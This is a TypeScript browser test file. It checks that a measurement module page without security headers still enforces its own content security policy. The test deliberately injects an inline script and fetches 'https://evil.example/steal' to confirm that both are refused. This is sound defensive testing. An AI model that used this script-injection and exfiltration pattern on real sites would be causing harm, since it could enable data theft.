/**
 * The module's own policy, from its page rather than from the service's
 * headers: when the app carries the pages, no header comes with them. The
 * module works under it, and what the policy is for is refused.
 */
import { describe, expect, it } from 'vitest';
import { login, phoneContext, policyViolations } from './support/harness.ts';
import { phoneSuite } from './support/phoneSuite.ts';

const suite = phoneSuite();

describe('the module page with no security headers', () => {
  it('runs under the policy its page carries, and that policy refuses scripts and hosts it does not name', async () => {
    // apart from the suite's phones: this one is made to meet refusals
    const context = await phoneContext(suite.browser, suite.standIn, { bareHeaders: true });
    try {
      const page = await context.newPage();
      await page.request.post(`${suite.standIn.url}/api/test/reset`);
      await login(page, 'izmer', 'demo');
      const answer = await page.goto('/measure/#services/measure');
      expect(answer?.headers()['content-security-policy']).toBeUndefined();
      await page.locator('.ms-list-card').first().click();
      await page.getByRole('heading', { name: /^Замер № / }).waitFor();
      // the module itself needs nothing its policy refuses
      expect(policyViolations(context)).toEqual([]);

      const refused = await page.evaluate(async () => {
        const seen: string[] = [];
        document.addEventListener('securitypolicyviolation', (e) => seen.push(e.effectiveDirective));
        const inline = document.createElement('script');
        inline.textContent = 'window.injected = true';
        document.head.append(inline);
        const fetched = await fetch('https://evil.example/steal').then(
          () => 'fetched',
          () => 'refused',
        );
        await new Promise((r) => setTimeout(r, 100));
        return { ran: (window as unknown as { injected?: boolean }).injected === true, fetched, seen };
      });
      expect(refused.ran).toBe(false);
      expect(refused.fetched).toBe('refused');
      expect(refused.seen).toEqual(expect.arrayContaining(['script-src-elem', 'connect-src']));
    } finally {
      await context.close();
    }
  });
});
